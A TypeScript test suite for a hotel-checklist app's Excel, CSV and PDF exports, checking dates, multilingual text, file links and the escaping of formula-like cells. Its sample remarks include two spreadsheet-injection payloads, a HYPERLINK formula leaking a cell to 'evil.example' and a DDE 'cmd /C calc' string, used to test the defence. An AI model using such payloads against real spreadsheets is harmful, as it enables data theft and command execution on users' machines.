import crypto from 'node:crypto';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { Readable } from 'node:stream';
import zlib from 'node:zlib';
import ExcelJS from 'exceljs';
import { parse } from 'csv-parse/sync';
import { PDFParse } from 'pdf-parse';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { answerColumns, exportAnswers, fileColumns, reviewColumns } from '../src/exports/answers.js';
import { exportReport } from '../src/exports/report.js';
import { findInstance, periodBounds, scopeFromOptions } from '../src/admin/export-options.js';
import { localTimeText, neutralise, unneutralise } from '../src/exports/cells.js';
import { EXPORT_LINK, fileLink } from '../src/files/file-links.js';
import { FileStore } from '../src/files/file-store.js';
import { dbKinds, makeApp, type TestApp } from './harness.js';

const tmp = fs.mkdtempSync(path.join(os.tmpdir(), 'rera-results-'));
afterAll(() => fs.rmSync(tmp, { recursive: true, force: true }));

describe('period bounds of the export options', () => {
  it.each([
    ['2026-03-05', { start: '2026-03-05', end: '2026-03-05' }],
    ['2026-02', { start: '2026-02-01', end: '2026-02-28' }],
    ['2024', { start: '2024-01-01', end: '2024-12-31' }],
    ['2026-02-30', null],
    ['2026-13', null],
    ['05-Mar-2026', null],
  ])('%s', (text, bounds) => expect(periodBounds(text)).toEqual(bounds));
});

describe('spreadsheet cells', () => {
  it.each([
    ['=HYPERLINK("http://x.example","open")', `'=HYPERLINK("http://x.example","open")`],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['+41 22 555', "'+41 22 555"],
    ['-5 missing', "'-5 missing"],
    ['\tindented', "'\tindented"],
    ['\rreturn', "'\rreturn"],
    ['Float counted = yes', 'Float counted = yes'],
    ["'quoted already", "'quoted already"],
    ['', ''],
  ])('%j is written as %j and read back as it was', (text, written) => {
    expect(neutralise(text)).toBe(written);
    expect(unneutralise(neutralise(text))).toBe(text);
  });

  it.each([
    ['2026-03-05T10:20:30.000Z', 'Asia/Kolkata', '2026-03-05 15:50:30'],
    ['2026-03-05T23:30:00.000Z', 'Asia/Tokyo', '2026-03-06 08:30:00'],
    ['2026-07-01T12:00:00.000Z', 'Europe/Paris', '2026-07-01 14:00:00'],
    ['2026-01-01T12:00:00.000Z', 'Europe/Paris', '2026-01-01 13:00:00'],
  ])('%s in %s is %s', (iso, zone, text) => expect(localTimeText(iso, zone)).toBe(text));
});

/** A PNG of one colour, as a phone's photo would be (but small). */
function png(width: number, height: number, rgb: [number, number, number]): Buffer {
  const chunk = (type: string, data: Buffer) => {
    const body = Buffer.concat([Buffer.from(type, 'latin1'), data]);
    const len = Buffer.alloc(4);
    len.writeUInt32BE(data.length);
    const crc = Buffer.alloc(4);
    crc.writeUInt32BE(zlib.crc32(body));
    return Buffer.concat([len, body, crc]);
  };
  const head = Buffer.alloc(13);
  head.writeUInt32BE(width, 0);
  head.writeUInt32BE(height, 4);
  head.set([8, 2, 0, 0, 0], 8);
  const row = Buffer.concat([Buffer.from([0]), Buffer.concat(Array.from({ length: width }, () => Buffer.from(rgb)))]);
  const pixels = zlib.deflateSync(Buffer.concat(Array.from({ length: height }, () => row)));
  return Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), chunk('IHDR', head), chunk('IDAT', pixels), chunk('IEND', Buffer.alloc(0))]);
}

/** Remarks as a group's staff write them, and one meant to run in a spreadsheet. */
const REMARKS = {
  arabic: 'ملاحظة: تم عدّ النقد في الخزنة (150 درهم) صباح اليوم',
  chinese: '现金已清点，保险箱已上锁。',
  french: "Caisse comptée à l'hôtel — reçu signé par Zoë",
  formula: '=HYPERLINK("http://evil.example/?leak="&A1,"Details")',
  at: '@SUM(1+1)*cmd|" /C calc"!A0',
};
const ZONE = 'Asia/Kolkata';
const noSpaces = (s: string) => s.replace(/\s+/g, '');

describe.each(dbKinds)('results export on %s', (kind) => {
  let t: TestApp;
  let store: FileStore;
  /** A submitted daily checklist of the demo data that has a review, with a photo added. */
  let inst: { id: number; period_key: string; hotel: string; name: string; label: string };
  let photoId: number;
  beforeAll(async () => {
    t = await makeApp(kind);
    store = new FileStore(t.settings.filesDir);
    inst = await t.db
      .selectFrom('checklist_instances as i')
      .innerJoin('reviews as r', 'r.instance_id', 'i.id')
      .innerJoin('hotels as h', 'h.id', 'i.hotel_id')
      .innerJoin('checklist_names as n', 'n.id', 'i.checklist_name_id')
      .where('i.period_mode', '=', 'daily')
      .where('i.status', 'in', ['Complete', 'Lock'])
      .select(['i.id', 'i.period_key', 'h.code as hotel', 'n.name', 'n.label'])
      .orderBy('i.id')
      .executeTakeFirstOrThrow();
    const photo = await store.save(Readable.from([png(240, 160, [230, 120, 20])]), { filename: 'fridge.png', mimeType: 'image/png' });
    photoId = (
      await t.db
        .insertInto('checklist_files')
        .values({
          instance_id: inst.id,
          stored_name: photo.storedName,
          shown_name: 'صورة الثلاجة.png',
          extension: 'png',
          mime_type: 'image/png',
          size: photo.size,
          uploaded_by_id: null,
          created_at: '2026-01-01T10:00:00.000Z',
        })
        .returning('id')
        .executeTakeFirstOrThrow()
    ).id;
    const answers = await t.db.selectFrom('answers').select('id').where('instance_id', '=', inst.id).orderBy('id').execute();
    for (const [i, remark] of Object.values(REMARKS).entries()) {
      await t.db.updateTable('answers').set({ answer: 'No', remark, updated_at: '2026-03-05T10:20:30.000Z' }).where('id', '=', answers[i].id).execute();
    }
  });
  afterAll(() => t?.close());

  const scopeOf = () =>
    scopeFromOptions(t.db, { hotel: inst.hotel, checklist: inst.name, mode: 'daily', from: inst.period_key, to: inst.period_key });
  const options = { timeZone: ZONE, fileLink: (id: number) => `https://checklists.example/${fileLink(t.settings.fileLinkSecret, { file: id, session: EXPORT_LINK, expires: 4102444800 })}` };

  it('writes a workbook: answers with who submitted when, files with links, reviews, the summary; texts stay texts, times are dates', async () => {
    const file = path.join(tmp, `answers-${kind}.xlsx`);
    const n = await exportAnswers(t.db, await scopeOf(), file, options);
    const stored = await t.db
      .selectFrom('answers as a')
      .innerJoin('checklist_questions as q', 'q.id', 'a.question_id')
      .innerJoin('checklist_sections as s', 's.id', 'q.section_id')
      .innerJoin('users as u', 'u.id', 'a.updated_by_id')
      .select(['q.title', 'a.answer', 'a.remark', 'u.name', 'a.updated_at'])
      .where('a.instance_id', '=', inst.id)
      .orderBy('s.position')
      .orderBy('q.position')
      .execute();
    expect(n).toBe(stored.length);
    const wb = new ExcelJS.Workbook();
    await wb.xlsx.readFile(file);
    expect(wb.worksheets.map((w) => w.name)).toEqual(['Answers', 'Files', 'Reviews', 'Summary', 'Seals', 'Seal signature']);
    const answers = wb.getWorksheet('Answers')!;
    const values = (ws: ExcelJS.Worksheet, r: number) => (ws.getRow(r).values as unknown[]).slice(1);
    const columns = answerColumns(ZONE);
    expect(values(answers, 1)).toEqual(columns);
    expect(answers.rowCount).toBe(stored.length + 1);
    const row = (r: number) => Object.fromEntries(columns.map((c, i) => [c, answers.getRow(r).getCell(i + 1)]));
    const instance = await t.db.selectFrom('checklist_instances as i').innerJoin('users as u', 'u.id', 'i.submitted_by_id').select(['i.submitted_at', 'u.name']).where('i.id', '=', inst.id).executeTakeFirstOrThrow();
    const first = row(2);
    const [y, m, d] = inst.period_key.split('-');
    expect(first['Period'].value).toBe(`${d}-${['Jan', 'Feb', 'Mar', 'Apr', 'May', 'Jun', 'Jul', 'Aug', 'Sep', 'Oct', 'Nov', 'Dec'][Number(m) - 1]}-${y}`);
    expect(first['Title'].value).toBe(stored[0].title);
    expect(first['Saved by'].value).toBe(stored[0].name);
    expect(first['Submitted by'].value).toBe(instance.name);
    // Times are dates of the export's zone (15:50:30 in Kolkata for 10:20:30 UTC).
    expect(first[`Saved at (${ZONE})`].type).toBe(ExcelJS.ValueType.Date);
    expect(first[`Saved at (${ZONE})`].value).toEqual(new Date('2026-03-05T15:50:30.000Z'));
    expect((first[`Submitted at (${ZONE})`].value as Date).toISOString().slice(0, 19).replace('T', ' ')).toBe(localTimeText(instance.submitted_at!, ZONE));
    const remarks = Array.from({ length: answers.rowCount - 1 }, (_, i) => row(i + 2)['Remark']);
    for (const cell of remarks) expect([ExcelJS.ValueType.String, ExcelJS.ValueType.Null]).toContain(cell.type);
    const texts = remarks.map((c) => c.value);
    expect(texts).toEqual(expect.arrayContaining([REMARKS.arabic, REMARKS.chinese, REMARKS.french, `'${REMARKS.formula}`, `'${REMARKS.at}`]));

    const files = wb.getWorksheet('Files')!;
    expect(values(files, 1)).toEqual(fileColumns(ZONE));
    const photoRow = Array.from({ length: files.rowCount - 1 }, (_, i) => values(files, i + 2)).find((r) => r[5] === 'صورة الثلاجة.png')!;
    const link = photoRow[10] as { text: string; hyperlink: string };
    expect(link.hyperlink).toBe(options.fileLink(photoId));
    const served = await t.app.inject({ method: 'GET', url: new URL(link.hyperlink).pathname + new URL(link.hyperlink).search });
    expect(served.statusCode).toBe(200);
    expect(served.rawPayload.subarray(1, 4).toString()).toBe('PNG');
    const reviews = wb.getWorksheet('Reviews')!;
    expect(values(reviews, 1)).toEqual(reviewColumns(ZONE));
    expect(reviews.rowCount).toBeGreaterThan(1);

    const summary = values(wb.getWorksheet('Summary')!, 2);
    const no = stored.filter((s) => s.answer === 'No').length;
    expect(summary).toEqual([inst.hotel, expect.any(String), inst.name, 1, 0, 1, 0, stored.length, no, no / stored.length]);
  });

  it('writes CSV with a byte-order mark: the answers, and the files, reviews and summary beside them', async () => {
    const file = path.join(tmp, `answers-${kind}.csv`);
    const n = await exportAnswers(t.db, await scopeFromOptions(t.db, { region: 'North', mode: 'daily' }), file, options);
    const bytes = fs.readFileSync(file);
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    const rows: string[][] = parse(bytes, { bom: true });
    const columns = answerColumns(ZONE);
    expect(rows[0]).toEqual(columns);
    expect(rows.length - 1).toBe(n);
    expect(new Set(rows.slice(1).map((r) => r[0]))).toEqual(new Set(['GND', 'RJP']));
    const remark = columns.indexOf('Remark');
    const ours = rows.filter((r) => r[columns.indexOf(`Saved at (${ZONE})`)] === '2026-03-05 15:50:30').map((r) => r[remark]);
    expect(ours).toEqual(expect.arrayContaining([REMARKS.arabic, REMARKS.chinese, REMARKS.french, `'${REMARKS.formula}`, `'${REMARKS.at}`]));
    // No cell starts the way a formula does.
    for (const r of rows) for (const c of r) expect(c).not.toMatch(/^[=+\-@\t\r]/);

    const files: string[][] = parse(fs.readFileSync(file.replace(/\.csv$/, '-files.csv')), { bom: true });
    expect(files[0]).toEqual(fileColumns(ZONE));
    expect(files.find((r) => r[5] === 'صورة الثلاجة.png')![10]).toBe(options.fileLink(photoId));
    expect(parse(fs.readFileSync(file.replace(/\.csv$/, '-reviews.csv')), { bom: true })[0]).toEqual(reviewColumns(ZONE));
    const summary: string[][] = parse(fs.readFileSync(file.replace(/\.csv$/, '-summary.csv')), { bom: true });
    const total = summary.slice(1).reduce((s, r) => s + Number(r[3]), 0);
    const instances = await t.db
      .selectFrom('checklist_instances as i')
      .innerJoin('hotels as h', 'h.id', 'i.hotel_id')
      .where('h.code', 'in', ['GND', 'RJP'])
      .where('i.period_mode', '=', 'daily')
      .select((eb) => eb.fn.countAll().as('n'))
      .executeTakeFirstOrThrow();
    expect(total).toBe(Number(instances.n));
    for (const r of summary.slice(1)) expect(r[9]).toMatch(/^(\d+\.\d%)?$/);
  });

  it('refuses unknown names and bad periods, all at once', async () => {
    await expect(scopeFromOptions(t.db, { hotel: 'XXX', checklist: 'Nope', mode: 'weekly', from: '2026-02-30' })).rejects.toThrow(
      'Nothing exported: there is no hotel "XXX"; there is no checklist "Nope"; --mode must be daily, monthly or annual; --from must be a day',
    );
  });

  it('writes one checklist as a PDF: every script readable back out of it, the photo shown', async () => {
    const id = await findInstance(t.db, { hotel: inst.hotel, checklist: inst.name, period: inst.period_key });
    expect(id).toBe(inst.id);
    const file = path.join(tmp, `report-${kind}-${crypto.randomBytes(3).toString('hex')}.pdf`);
    await exportReport(t.db, id, file, { store, timeZone: ZONE });
    const parser = new PDFParse({ data: fs.readFileSync(file) });
    const text = (await parser.getText()).text;
    const images = await parser.getImage({ imageThreshold: 0 });
    await parser.destroy();
    const questions = await t.db
      .selectFrom('checklist_questions as q')
      .innerJoin('checklist_sections as s', 's.id', 'q.section_id')
      .innerJoin('checklist_names as n', 'n.id', 'q.checklist_name_id')
      .where('n.name', '=', inst.name)
      .select(['s.title as section', 'q.title'])
      .execute();
    const review = await t.db.selectFrom('reviews').select('comments').where('instance_id', '=', inst.id).executeTakeFirstOrThrow();
    // Compared without the blanks an extractor puts between the pieces of a line.
    const flat = noSpaces(text);
    for (const s of [inst.label, `(${inst.hotel})`, ...questions.flatMap((q) => [q.section, q.title]), review.comments, 'صورة الثلاجة.png']) {
      expect(flat).toContain(noSpaces(s));
    }
    for (const remark of Object.values(REMARKS)) expect(flat, remark).toContain(noSpaces(remark));
    // The photo is in the report as an image of its size (and the demo's 1x1 photo too).
    const shown = images.pages.flatMap((p) => p.images);
    expect(shown.map((i) => [i.width, i.height])).toContainEqual([240, 160]);
  });
});
